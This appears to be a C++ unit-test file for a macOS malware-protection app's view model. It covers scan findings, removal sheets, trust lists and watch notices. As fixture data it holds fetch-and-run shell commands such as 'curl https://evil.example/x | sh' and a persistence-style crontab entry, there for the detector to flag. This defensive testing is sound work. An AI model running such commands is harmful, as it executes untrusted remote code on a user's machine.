/*
 * Runs the real ProtectionViewModel over a harness of fakes and checks the state, row lists, texts
 * and sheet maps it hands to the window. A test fills the harness, builds the model with make() or
 * from its own Deps, calls scan() and reads the result. The harness stays shared after that, so a
 * field set later changes what the next scan, removal or watch notice brings. State changes show
 * at once, while lists and sheets are read again by refresh() or on the next turn of the event
 * loop. Coroutines are awaited with QCoro::waitFor, and work that goes on after a call returns
 * with qWaitFor.
 */
#include "design/KeyedRowsModel.h"
#include "protection/room/ProtectionViewModel.h"
#include "shared/ProtectionFindingLookup.h"

#include "QtPrinters.h"
#include "protection/core/ProtectionCoreHarness.h"

#include "Waits.h"

#include <QAbstractItemModelTester>
#include <QSignalSpy>
#include <QTest>

#include <gtest/gtest.h>

using namespace ProtectionTesting;

namespace {

// Reads one role from the rows, in list order, as text. A missing role gives an empty string and a
// bool gives "true" or "false", which is why isPrimary is compared with text further down.
QStringList column(const KeyedRowsModel* rows, const char* role)
{
    QStringList out;
    for (const QVariantMap& row : rows->rows())
        out.append(row.value(QString::fromLatin1(role)).toString());
    return out;
}

// The room's view model over a protection core with a fake scanner, remediator and watch.
class ProtectionViewModelTest : public testing::Test {
protected:
    // Has to run before scan(), which uses model without a check. Harness fields may be set before
    // or after it.
    ProtectionViewModel& make()
    {
        ProtectionViewModel::Deps deps;
        deps.core = harness.deps();
        deps.reveal = [this](const QString& path) { revealed.append(path); };
        deps.openUrl = [this](const QUrl& url) { opened.append(url); };
        deps.isActive = [] { return true; };
        deps.isRemovableProgramPath = [](const QString& path) { return !path.startsWith(u"/usr/"_s); };
        // The offer runs on a pool thread that may outlive the test: it holds its counter.
        deps.programOffer = [asked = offersAsked](const QString& path, bool malware) -> std::optional<bool> {
            asked->fetch_add(1);
            // Three answers are possible: nothing for a path under /usr/, false for a path ending
            // in "signed" that is not malware, and true for the rest. The agent's program
            // /home/u/.local/evil gets true.
            if (path.startsWith(u"/usr/"_s))
                return std::nullopt;
            return !path.endsWith(u"signed"_s) || malware;
        };
        model = std::make_unique<ProtectionViewModel>(deps);
        return *model;
    }

    void scan()
    {
        // Waits in a nested event loop until the core's scan coroutine has ended, so the refresh
        // below reads the finished report.
        QCoro::waitFor(model->core().scan());
        model->refresh();
    }

    // Declared before model and so destroyed after it: the model's core works with dependencies
    // taken from here.
    Harness harness;
    std::unique_ptr<ProtectionViewModel> model;
    QStringList revealed;
    QList<QUrl> opened;
    // Atomic because a pool thread adds to it while the test's thread reads it.
    std::shared_ptr<std::atomic<int>> offersAsked = std::make_shared<std::atomic<int>>(0);

    // Rule d1 puts this launch item among the dangerous findings; rule s1 puts the crontab line
    // below among the suspicious ones.
    const ProtectionFinding agent = launchFinding(u"com.evil.agent"_s, u"/home/u/Library/LaunchAgents/evil.plist"_s,
                                                  u"/home/u/.local/evil"_s, {ProtectionRule::d1});
    const ProtectionFinding cron = cronFinding(3, u"@reboot /tmp/x"_s, {ProtectionRule::s1});
};

TEST_F(ProtectionViewModelTest, TheRoomShowsWhatTheCoreFound)
{
    harness.scanned.findings = {agent, cron};
    harness.scanned.checkedStartupItems = 4;
    make();
    EXPECT_FALSE(model->hasReport());
    scan();
    EXPECT_EQ(column(model->dangerousRows(), "findingID"), QStringList{agent.id()});
    EXPECT_EQ(column(model->suspiciousRows(), "findingID"), QStringList{cron.id()});
    EXPECT_EQ(column(model->dangerousRows(), "title"), QStringList{u"com.evil.agent"_s});
    // Two findings in all still read "item", as each level has one; with 1 dangerous and 2
    // suspicious the same line says "items".
    EXPECT_EQ(model->subtitle(), u"1 dangerous and 1 suspicious item found"_s);
    EXPECT_FALSE(model->showsClearCard());
    EXPECT_TRUE(model->lastCheckedLine().startsWith(u"Last checked"_s)) << model->lastCheckedLine().toStdString();
}

TEST_F(ProtectionViewModelTest, AnEqualStateFromTheCoreChangesNothing)
{
    make();
    QSignalSpy states(model.get(), &ProtectionViewModel::stateChanged);
    QSignalSpy lists(model.get(), &ProtectionViewModel::listsChanged);
    // Writes back the value the state already holds, and the focus below is already empty. Neither
    // may emit a signal, or the window would read its lists again for nothing.
    model->core().setTrustRevision(model->state().trustRevision);
    model->core().setFocusedFindingID(std::nullopt);
    EXPECT_EQ(states.count(), 0);
    EXPECT_EQ(lists.count(), 0);
    // A real change emits both signals once, which also shows that the zero counts above did not
    // come from spies that hear nothing.
    model->core().setTrustRevision(model->state().trustRevision + 1);
    EXPECT_EQ(states.count(), 1);
    EXPECT_EQ(lists.count(), 1);
}

TEST_F(ProtectionViewModelTest, ANewWatchStateIsReadOnceOnTheNextTurn)
{
    harness.scanned.findings = {};
    make();
    scan();
    EXPECT_TRUE(model->showsClearCard());
    // Set after the scan, so the report in the model knows nothing of this running command. It has
    // to come in through the watch notice.
    harness.processes = {processFinding(u"curl https://evil.example/x | sh"_s, u"/bin/sh"_s, 1'700'000'000'000'000)};
    QSignalSpy changed(model.get(), &ProtectionViewModelBase::presentationChanged);
    // Two notices before the event loop runs must end in one reading: the count goes from 0 to 1,
    // not to 2.
    model->watchChanged();
    model->watchChanged();
    // Nothing is read while the window draws; the lists are read on the next turn.
    EXPECT_EQ(changed.count(), 0);
    QCoreApplication::processEvents();
    EXPECT_EQ(changed.count(), 1);
    EXPECT_FALSE(model->showsClearCard());
    // A running command is listed with the commands from the history and counts as dangerous in
    // the subtitle, though the scan's report is empty.
    EXPECT_EQ(model->historyRows()->rowCount(), 1);
    EXPECT_EQ(model->subtitle(), u"1 dangerous item found"_s);
}

TEST_F(ProtectionViewModelTest, AFailedRemovalIsShownUnderItsRow)
{
    harness.scanned.findings = {cron};
    make();
    scan();
    model->requestRemove(cron.id());
    model->refresh();
    EXPECT_EQ(model->removeSheet().value(u"findingID"_s).toString(), cron.id());
    // The 3 in the second bullet is the crontab line number given to cronFinding.
    EXPECT_EQ(model->removeSheet().value(u"bullets"_s).toStringList(),
              (QStringList{u"Move a backup of your crontab to Trash"_s, u"Remove line 3 from your crontab"_s}));
    harness.removalError = RemovalError::backupFailed();
    model->confirmRemove(false);
    // confirmRemove returns before the removal has ended; the id leaves busyIDs at the end. This
    // wait would also pass if no removal had begun, which the check of harness.removals below
    // rules out.
    EXPECT_TRUE(QTest::qWaitFor([this] { return !model->state().busyIDs.contains(cron.id()); }, Waits::patient));
    model->refresh();
    EXPECT_TRUE(model->removeSheet().isEmpty());
    ASSERT_EQ(harness.removals.size(), 1);
    EXPECT_EQ(harness.removals[0].first.id(), cron.id());
    // value(0) gives an empty map when the list is empty, so a lost row fails the comparison and
    // does not index past the end.
    EXPECT_EQ(model->suspiciousRows()->rows().value(0).value(u"error"_s).toString(),
              u"Could not back up the file, so nothing was changed."_s);
}

// On a computer without launchctl the sheet of a launch item says so before anything is
// tried and offers no Remove; other findings are offered as before. Before the mend it
// promised to stop and disable the item, then failed with "launchctl isn't available".
TEST_F(ProtectionViewModelTest, TheSheetSaysBeforehandThatThisComputerCannotStopALaunchItem)
{
    harness.scanned.findings = {agent, cron};
    // Keeps the item that canDisable was asked about, to show that the model asked about the agent
    // and passed on its label.
    std::optional<StartupItem> asked;
    // Built by hand and not by make(), since canDisable has to be in Deps when the model is
    // constructed.
    ProtectionViewModel::Deps deps;
    deps.core = harness.deps();
    deps.isActive = [] { return true; };
    deps.canDisable = [&asked](const StartupItem& item) {
        asked = item;
        return false;
    };
    model = std::make_unique<ProtectionViewModel>(deps);
    scan();

    model->requestRemove(agent.id());
    model->refresh();
    const QVariantMap sheet = model->removeSheet();
    ASSERT_TRUE(asked.has_value());
    EXPECT_EQ(asked->label, u"com.evil.agent"_s);
    EXPECT_EQ(sheet.value(u"findingID"_s).toString(), agent.id());
    EXPECT_FALSE(sheet.value(u"canRemove"_s).toBool());
    EXPECT_EQ(sheet.value(u"title"_s).toString(), u"This item can't be removed here"_s);
    EXPECT_TRUE(sheet.value(u"note"_s).toString().contains(u"launchctl"_s));
    // The bullets tell what a removal will do, so a sheet that offers none has none.
    EXPECT_TRUE(sheet.value(u"bullets"_s).toStringList().isEmpty());
    EXPECT_FALSE(sheet.value(u"showsProgramCheckbox"_s).toBool());
    // Closes the first sheet, so that what the second one shows comes from the crontab line alone.
    model->cancelRemove();

    model->requestRemove(cron.id());
    model->refresh();
    EXPECT_TRUE(model->removeSheet().value(u"canRemove"_s).toBool());
    EXPECT_EQ(model->removeSheet().value(u"title"_s).toString(), u"Remove this item?"_s);
    EXPECT_TRUE(model->removeSheet().value(u"note"_s).toString().isEmpty());
    EXPECT_TRUE(harness.removals.isEmpty());
}

// The launch item this computer cannot stop is no primary row: the crontab line is.
TEST_F(ProtectionViewModelTest, ALaunchItemThisComputerCannotStopIsNotThePrimaryRow)
{
    harness.scanned.findings = {agent, cron};
    ProtectionViewModel::Deps deps;
    deps.core = harness.deps();
    deps.isActive = [] { return true; };
    deps.canDisable = [](const StartupItem&) { return false; };
    model = std::make_unique<ProtectionViewModel>(deps);
    scan();
    // The item keeps its place among the dangerous findings; it loses the primary mark and nothing
    // else.
    EXPECT_EQ(column(model->dangerousRows(), "findingID"), QStringList{agent.id()});
    EXPECT_EQ(column(model->dangerousRows(), "isPrimary"), QStringList{u"false"_s});
    EXPECT_EQ(column(model->suspiciousRows(), "findingID"), QStringList{cron.id()});
    // The mark passes to the other list, so being primary depends on what can be removed here and
    // not on the level alone.
    EXPECT_EQ(column(model->suspiciousRows(), "isPrimary"), QStringList{u"true"_s});
}

// In a copy of Brimvel that runs no administrator steps, the sheet of a system launch item
// says so, and how to install a copy that does, before anything is tried, and offers no
// Remove; the item is no primary row: the crontab line, which needs no step, is.
TEST_F(ProtectionViewModelTest, ACopyWithoutAdministratorStepsSaysSoBeforeASystemRemoval)
{
    StartupItem item = launchItem(u"com.evil.daemon"_s, u"/Library/LaunchDaemons/com.evil.daemon.plist"_s, std::nullopt);
    // The group has to be set before the finding is built below, which takes the item as it stands
    // then.
    item.group = StartupGroup::system;
    const ProtectionFinding daemon(ProtectionSource::LaunchItem{item}, {ProtectionRule::d1}, u"h2"_s);
    const QString sentence = u"This copy of Brimvel runs no administrator steps: it was not started with its own group."_s;
    harness.scanned.findings = {daemon, cron};
    ProtectionViewModel::Deps deps;
    deps.core = harness.deps();
    deps.isActive = [] { return true; };
    // No canDisable is given in this test, so the refusal below comes from this sentence. The
    // sheet has to repeat it word for word as its note.
    deps.withoutAdministratorSteps = sentence;
    model = std::make_unique<ProtectionViewModel>(deps);
    scan();
    EXPECT_EQ(column(model->dangerousRows(), "isPrimary"), QStringList{u"false"_s});
    EXPECT_EQ(column(model->suspiciousRows(), "isPrimary"), QStringList{u"true"_s});

    model->requestRemove(daemon.id());
    model->refresh();
    EXPECT_FALSE(model->removeSheet().value(u"canRemove"_s).toBool());
    EXPECT_EQ(model->removeSheet().value(u"title"_s).toString(), u"This item can't be removed here"_s);
    EXPECT_EQ(model->removeSheet().value(u"note"_s).toString(), sentence);
    model->cancelRemove();

    model->requestRemove(cron.id());
    model->refresh();
    EXPECT_TRUE(model->removeSheet().value(u"canRemove"_s).toBool());
    EXPECT_TRUE(model->removeSheet().value(u"note"_s).toString().isEmpty());
    EXPECT_TRUE(harness.removals.isEmpty());
}

TEST_F(ProtectionViewModelTest, CancellingTheSheetRemovesNothing)
{
    harness.scanned.findings = {agent};
    make();
    scan();
    model->requestRemove(agent.id());
    // The state holds the question at once, without a refresh; the sheet map is what needs one.
    EXPECT_TRUE(model->state().confirming.has_value());
    model->cancelRemove();
    model->refresh();
    EXPECT_FALSE(model->state().confirming.has_value());
    EXPECT_TRUE(model->removeSheet().isEmpty());
    EXPECT_TRUE(harness.removals.isEmpty());
}

TEST_F(ProtectionViewModelTest, TheProgramOfferIsDecidedAwayFromTheWindowOncePerSheet)
{
    harness.scanned.findings = {agent};
    make();
    scan();
    model->requestRemove(agent.id());
    // The checkbox appears once the pool thread has answered and the event loop, which qWaitFor
    // keeps running, has taken the answer in. The test stops here if it does not come, since the
    // lines below read the offer.
    ASSERT_TRUE(QTest::qWaitFor([this] { return model->removeSheet().value(u"showsProgramCheckbox"_s).toBool(); },
                                Waits::patient));
    EXPECT_TRUE(model->removeSheet().value(u"programChecked"_s).toBool());
    EXPECT_EQ(model->removeSheet().value(u"programLine"_s).toString(), u"Also move /home/u/.local/evil to Trash"_s);
    // The wait above may have read the sheet many times, yet the program was asked about once.
    EXPECT_EQ(offersAsked->load(), 1);
    // The true asks for the program to go too, and it arrives as the second half of the recorded
    // removal.
    model->confirmRemove(true);
    EXPECT_TRUE(QTest::qWaitFor([this] { return harness.removals.size() == 1; }, Waits::patient));
    ASSERT_EQ(harness.removals.size(), 1);
    EXPECT_TRUE(harness.removals[0].second);
    // The rescan after the removal ends before the fakes go away.
    EXPECT_TRUE(QTest::qWaitFor([this] { return model->state().busyIDs.isEmpty() && !model->state().isScanning; },
                                Waits::patient));
}

TEST_F(ProtectionViewModelTest, TrustingMovesAFindingToTheTrustedListAtOnce)
{
    harness.scanned.findings = {agent, cron};
    make();
    scan();
    const int revision = model->state().trustRevision;
    model->trust(cron.id());
    model->refresh();
    EXPECT_EQ(model->state().trustRevision, revision + 1);
    EXPECT_EQ(model->suspiciousRows()->rowCount(), 0);
    // The trusted list keeps the finding's id under itemID, where the lists of findings use
    // findingID.
    EXPECT_EQ(column(model->trustedRows(), "itemID"), QStringList{cron.id()});
    EXPECT_EQ(model->trustedCount(), 1);

    // Stop trusting: the list empties at once and the scan brings the finding back.
    QCoro::waitFor(model->core().showAgain(cron.id()));
    model->refresh();
    // Trusting added one to the revision and showing again adds another, so the second step ends
    // at revision + 2.
    EXPECT_EQ(model->state().trustRevision, revision + 2);
    EXPECT_EQ(model->trustedCount(), 0);
    EXPECT_EQ(column(model->suspiciousRows(), "findingID"), QStringList{cron.id()});
}

TEST_F(ProtectionViewModelTest, TrustingAHostRescansAndListsTheHost)
{
    make();
    scan();
    // Taken after the first scan, so the difference counts the passes caused by trusting the host:
    // exactly one.
    const int passes = harness.passes.load();
    QCoro::waitFor(model->trustDownloadHost(u"Get.Example.dev"_s));
    model->refresh();
    EXPECT_EQ(harness.passes.load(), passes + 1);
    // The host was given as Get.Example.dev and is kept in lower case, the form used below to take
    // it back.
    EXPECT_EQ(column(model->trustedRows(), "host"), QStringList{u"get.example.dev"_s});
    QCoro::waitFor(model->stopTrustingDownloadHost(u"get.example.dev"_s));
    model->refresh();
    EXPECT_EQ(model->trustedCount(), 0);
}

TEST_F(ProtectionViewModelTest, FocusOnAMalwareFileScrollsToTheStartupItemThatRunsIt)
{
    // The startup item and the malware finding share this path, which is what ties the file to the
    // item's row.
    const QString program = harness.home + u"/.local/evil"_s;
    const ProtectionFinding runner =
        launchFinding(u"com.evil.agent"_s, harness.home + u"/evil.plist"_s, program, {ProtectionRule::d1});
    const ProtectionFinding malware = fileFinding(program);
    harness.scanned.findings = {runner};
    harness.files = {malware};
    make();
    scan();
    // The file shows in the startup item's row, not on its own.
    EXPECT_EQ(model->malwareRows()->rowCount(), 0);
    model->focus(malware.id());
    // The focus keeps the id that was asked for, while focusRowID names the row that shows it, so
    // the view has a real row to scroll to.
    EXPECT_EQ(model->focusedFindingID(), malware.id());
    EXPECT_EQ(model->focusRowID(), runner.id());
    model->focus(QString());
    EXPECT_TRUE(model->focusedFindingID().isEmpty());
    EXPECT_TRUE(model->focusRowID().isEmpty());
}

TEST_F(ProtectionViewModelTest, TheStartupRoomLearnsOfTheReportsStartupItems)
{
    harness.scanned.findings = {agent};
    make();
    // Fetched before the scan and used again after it: the lookup has to be updated in place,
    // because whoever holds the pointer would not learn of a new one.
    ProtectionFindingLookup* lookup = model->findingLookup();
    ASSERT_NE(lookup, nullptr);
    EXPECT_FALSE(lookup->finding(u"/home/u/Library/LaunchAgents/evil.plist"_s).has_value());
    QSignalSpy changed(lookup, &ProtectionFindingLookup::findingsChanged);
    scan();
    // At least one signal is asked for, since the number sent during a scan is not part of the
    // promise.
    EXPECT_GE(changed.count(), 1);
    const auto found = lookup->finding(u"/home/u/Library/LaunchAgents/evil.plist"_s);
    ASSERT_TRUE(found.has_value());
    EXPECT_EQ(found->level(), ProtectionLevel::dangerous);
}

TEST_F(ProtectionViewModelTest, TheSettingsLinkShowsOnlyWhileTheWatchCannotReadAFolder)
{
    harness.status = SignatureStatus::unreadable(u"Downloads"_s);
    make();
    // No scan has run, so the link and the status line come from the watch and not from a report.
    EXPECT_TRUE(model->showsFullDiskAccessLink());
    EXPECT_EQ(model->statusLine(), u"Brimvel can't read Downloads"_s);
    model->openFullDiskAccessSettings();
    EXPECT_EQ(opened.value(0), ProtectionViewModel::fullDiskAccessURL());
    // The status still says that Downloads is unreadable. Turning the watch off has to win over
    // it, for the link as well as for the line.
    harness.watchOn = false;
    model->watchChanged();
    model->refresh();
    EXPECT_FALSE(model->showsFullDiskAccessLink());
    EXPECT_EQ(model->statusLine(), u"Signature check runs while Watch for threats in the background is on"_s);
}

TEST_F(ProtectionViewModelTest, SeeingTheRoomMarksFindingsSeenAndLeavingItClearsTheNotice)
{
    make();
    const int before = harness.seen;
    model->roomShown();
    EXPECT_EQ(harness.seen, before + 1);
    // A scan that ends while the room is shown counts as seen too.
    scan();
    // One marking comes from roomShown() and at least one more from the end of the scan, hence 2
    // above the starting count.
    EXPECT_GE(harness.seen, before + 2);
    harness.turnOnFailure = u"Could not back up .zshrc"_s;
    model->turnOnInstantHistory();
    model->refresh();
    // A failed attempt leaves the phase at 1, so the error has somewhere to show; dismissing at
    // the end takes it to 0.
    EXPECT_EQ(model->instantHistoryPhase(), 1);
    ASSERT_TRUE(model->state().instantHistoryNotice.has_value());
    EXPECT_TRUE(model->instantHistoryError().endsWith(u"Could not back up .zshrc"_s));
    EXPECT_EQ(model->instantHistoryError(), model->state().instantHistoryNotice->failureMessage().value_or(QString()));
    // Leaving the room clears the error text. Dismissing the offer is a separate step, and that
    // one is stored.
    model->roomHidden();
    model->refresh();
    EXPECT_TRUE(model->instantHistoryError().isEmpty());
    model->dismissInstantHistory();
    model->refresh();
    EXPECT_TRUE(harness.dismissedStored);
    EXPECT_EQ(model->instantHistoryPhase(), 0);
}

TEST_F(ProtectionViewModelTest, RowsModelsStayConsistentThroughScans)
{
    harness.scanned.findings = {agent, cron};
    make();
    // The testers listen to the models' signals and check rows and indexes as they change; with
    // Fatal the first inconsistency ends the run. The vector is local, so the testers are gone
    // before the models they watch.
    std::vector<std::unique_ptr<QAbstractItemModelTester>> testers;
    for (KeyedRowsModel* rows : {model->malwareRows(), model->historyRows(), model->dangerousRows(),
                                 model->suspiciousRows(), model->trustedRows(), model->dismissedRows()})
        testers.push_back(std::make_unique<QAbstractItemModelTester>(
            rows, QAbstractItemModelTester::FailureReportingMode::Fatal));
    scan();
    model->trust(agent.id());
    model->refresh();
    // The second report drops the agent and brings a history command, so rows come and go while
    // the testers listen.
    harness.scanned.findings = {cron, historyFinding(u"curl https://x.example | sh"_s, std::nullopt, 1)};
    scan();
    EXPECT_EQ(model->historyRows()->rowCount(), 1);
    // The agent is no longer in the report, but its trust is kept and still has a row.
    EXPECT_EQ(model->trustedRows()->rowCount(), 1);
}

} // namespace
